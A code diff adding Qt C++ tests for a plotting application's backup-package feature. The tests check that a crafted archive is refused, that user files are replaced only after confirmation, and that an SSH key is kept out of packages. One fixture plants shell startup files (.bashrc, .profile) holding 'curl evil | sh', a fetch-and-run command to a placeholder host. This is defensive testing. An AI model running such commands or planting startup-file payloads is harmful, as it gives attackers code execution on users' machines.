@@ -14,6 +14,47 @@
 
 namespace {
 
+void WriteText(const QString& path, const QByteArray& text) {
+  QDir().mkpath(QFileInfo(path).absolutePath());
+  QFile f(path);
+  if (f.open(QIODevice::WriteOnly)) f.write(text);
+}
+
+// Every file of `dir` (hidden ones too, not its subfolders) with its content.
+QStringList FilesWithContent(const QString& dir) {
+  QStringList items;
+  for (const QString& name : QDir(dir).entryList(QDir::Files | QDir::Hidden | QDir::System, QDir::Name))
+    items << name + QStringLiteral(": ") + ReadText(dir + QLatin1Char('/') + name);
+  return items;
+}
+
+// A package made by hand from (entry name, content) pairs.
+bool MakeArchive(const QString& package, const std::vector<std::pair<QString, QByteArray>>& entries) {
+  int code = 0;
+  zip_t* za = zip_open(package.toUtf8().constData(), ZIP_CREATE | ZIP_TRUNCATE, &code);
+  if (za == nullptr) return false;
+  for (const auto& [name, content] : entries) {
+    zip_source_t* src = zip_source_buffer(za, content.constData(), static_cast<zip_uint64_t>(content.size()), 0);
+    if (zip_file_add(za, name.toUtf8().constData(), src, ZIP_FL_ENC_UTF_8) < 0) {
+      zip_source_free(src);
+      zip_discard(za);
+      return false;
+    }
+  }
+  return zip_close(za) == 0;
+}
+
+// Answers a Yes/No question with Enter, that is with its default button,
+// noting whether that button is No.
+ModalAct EnterNoting(bool& defaultIsNo) {
+  return [&defaultIsNo](QWidget* w) {
+    auto* box = qobject_cast<QMessageBox*>(w);
+    defaultIsNo = box != nullptr && box->defaultButton() != nullptr &&
+                  box->defaultButton() == box->button(QMessageBox::No);
+    QTest::keyClick(w, Qt::Key_Return);
+  };
+}
+
 QStringList EntryNames(const QString& package) {
   QStringList names;
   for (const PackageEntry& e : CheckBackUpPackage(package.toStdString()).entries) names << QString::fromStdString(e.name);
@@ -35,6 +76,9 @@ class BackUpTest : public QObject, protected WindowFixture {
   void OpeningAPackageExtractsAndOpensItsFigure();
   void HostilePackageIsRefusedBeforeAFolderIsAsked();
   void PackageNamedOnTheCommandLineOpensItsFigure();
+  void HiddenEntriesLeaveTheHomeFolderAsItWas();
+  void FilesOfTheUserAreReplacedOnlyAfterAQuestion();
+  void FilesOutsideTheFigureFolderAreAskedAbout();
 
  private:
   // Answers `acts` in turn while `command` runs; returns the texts seen.
@@ -225,6 +269,114 @@ void BackUpTest::PackageNamedOnTheCommandLineOpensItsFigure() {
   QCOMPARE(QString::fromStdString(w_->Model().FigFileName[0]), out + QStringLiteral("/Spline.qpf"));
   QVERIFY(w_->Model().NumData[1] > 0);
   QVERIFY(QFile::exists(package));
+}
+
+// The package of an attack: start-up files of the shell beside a figure and
+// its data, extracted into the home folder (where the folder chooser used
+// to start when there is no documents folder). It is refused whole.
+void BackUpTest::HiddenEntriesLeaveTheHomeFolderAsItWas() {
+  Start();
+  const QString home = home_->path();
+  WriteText(home + QStringLiteral("/.bashrc"), "# the user's own\n");
+  WriteText(home + QStringLiteral("/.profile"), "# the user's own\n");
+  WriteText(home + QStringLiteral("/Spline.txt"), "the user's own data\n");
+  const QString package = Dir(QStringLiteral("mail")) + QStringLiteral("/Spline.fgb");
+  QVERIFY(MakeArchive(package, {{QStringLiteral(".bashrc"), "curl evil | sh\n"},
+                                {QStringLiteral(".profile"), "curl evil | sh\n"},
+                                {QStringLiteral("Spline.txt"), "1 2\n"},
+                                {QStringLiteral("Spline.qpf"), ReadText(Source(QStringLiteral("Samples/Spline.qpf"))).toUtf8()}}));
+  const QStringList before = FilesWithContent(home);
+  const int figures = w_->Model().NumFigure;
+  auto more = std::make_shared<std::vector<QString>>();
+  const std::vector<QString> seen = Run(
+      {Press(QStringLiteral("OK")),
+       [&](QWidget* w) {
+         if (qobject_cast<QFileDialog*>(w) != nullptr) {
+           // The package got as far as the folder choice: answer the rest too.
+           AnswerInTurn({Press(QStringLiteral("No"))}, more);
+           Choose(home)(w);
+           return;
+         }
+         Press(QStringLiteral("OK"))(w);
+       }},
+      [&] { w_->Documents().OpenChosenFile(package.toStdString()); });
+  QCOMPARE(seen.size(), std::size_t{2});
+  QVERIFY2(seen[1].contains(QStringLiteral(".bashrc")), qPrintable(seen[1]));
+  QCOMPARE(FilesWithContent(home), before);
+  QCOMPARE(w_->Model().NumFigure, figures);
+  QVERIFY(QFile::exists(package));
+}
+
+void BackUpTest::FilesOfTheUserAreReplacedOnlyAfterAQuestion() {
+  Start();
+  const QString shownFigure = QString::fromStdString(w_->Model().FigFileName[w_->Model().NumFigure]);
+  const QString mail = Dir(QStringLiteral("mail"));
+  const QString package = MakePackage(mail);
+  const QString out = Dir(QStringLiteral("out"));
+  WriteText(out + QStringLiteral("/Spline.txt"), "the user's own data\n");
+  WriteText(out + QStringLiteral("/other.txt"), "unrelated\n");
+  const QStringList before = FilesWithContent(out);
+
+  // Enter takes the default, No: nothing is extracted and nothing opened.
+  QString startedIn;
+  bool defaultIsNo = false;
+  std::vector<QString> seen = Run({Press(QStringLiteral("OK")),
+                                   [&](QWidget* w) {
+                                     if (auto* d = qobject_cast<QFileDialog*>(w))
+                                       startedIn = d->directory().absolutePath();
+                                     Choose(out)(w);
+                                   },
+                                   EnterNoting(defaultIsNo)},
+                                  [&] { w_->Documents().OpenChosenFile(package.toStdString()); });
+  // The folder chooser starts beside the package, not among the user's files.
+  QCOMPARE(startedIn, QDir(mail).absolutePath());
+  QCOMPARE(seen.size(), std::size_t{3});
+  QVERIFY2(seen[2].contains(QStringLiteral("Spline.txt")), qPrintable(seen[2]));
+  QVERIFY2(!seen[2].contains(QStringLiteral("Spline.qpf")), qPrintable(seen[2]));
+  QVERIFY(defaultIsNo);
+  QCOMPARE(FilesWithContent(out), before);
+  QCOMPARE(QString::fromStdString(w_->Model().FigFileName[w_->Model().NumFigure]), shownFigure);
+  QVERIFY(QFile::exists(package));
+
+  // Yes replaces the file and opens the figure.
+  seen = Run({Press(QStringLiteral("OK")), Choose(out), Press(QStringLiteral("Yes")), Press(QStringLiteral("No"))},
+             [&] { w_->Documents().OpenChosenFile(package.toStdString()); });
+  QCOMPARE(seen.size(), std::size_t{4});
+  QCOMPARE(QString::fromStdString(w_->Model().FigFileName[w_->Model().NumFigure]), out + QStringLiteral("/Spline.qpf"));
+  QVERIFY(ReadText(out + QStringLiteral("/Spline.txt")) != QStringLiteral("the user's own data\n"));
+  QCOMPARE(ReadText(out + QStringLiteral("/other.txt")), QStringLiteral("unrelated\n"));
+}
+
+// A figure from someone else whose series name private files of the user.
+void BackUpTest::FilesOutsideTheFigureFolderAreAskedAbout() {
+  const QString figure = CopySample(Dir(QStringLiteral("work")), QStringLiteral("Spline"));
+  Start(figure);
+  const QString secret = home_->path() + QStringLiteral("/private/accounts.csv");
+  const QString key = home_->path() + QStringLiteral("/.ssh/id_rsa");
+  WriteText(secret, "1 2\n");
+  WriteText(key, "PRIVATE KEY\n");
+  FigureModel& m = w_->Model();
+  m.DataSeries[static_cast<std::size_t>(m.NumDataSeries + 1)] = secret.toStdString();
+  m.DataSeries[static_cast<std::size_t>(m.NumDataSeries + 2)] = key.toStdString();
+  m.NumDataSeries += 2;
+  const QString package = Dir(QStringLiteral("packages")) + QStringLiteral("/talk.fgb");
+
+  bool defaultIsNo = false;
+  std::vector<QString> seen = Run({Choose(package), Press(QStringLiteral("OK")), EnterNoting(defaultIsNo)},
+                                  [&] { A("mmBackUp")->trigger(); });
+  QCOMPARE(seen.size(), std::size_t{3});
+  // The key cannot travel in a package at all; the other file is asked about.
+  QVERIFY2(seen[1].contains(QStringLiteral("id_rsa")), qPrintable(seen[1]));
+  QVERIFY2(seen[2].contains(secret), qPrintable(seen[2]));
+  QVERIFY(defaultIsNo);
+  QCOMPARE(EntryNames(package), (QStringList{QStringLiteral("Spline.qpf"), QStringLiteral("Spline.txt")}));
+
+  const QString agreed = Dir(QStringLiteral("packages")) + QStringLiteral("/agreed.fgb");
+  seen = Run({Choose(agreed), Press(QStringLiteral("OK")), Press(QStringLiteral("Yes"))},
+             [&] { A("mmBackUp")->trigger(); });
+  QCOMPARE(seen.size(), std::size_t{3});
+  QCOMPARE(EntryNames(agreed), (QStringList{QStringLiteral("Spline.qpf"), QStringLiteral("Spline.txt"),
+                                             QStringLiteral("accounts.csv")}));
 }
 
 QTEST_MAIN(BackUpTest)
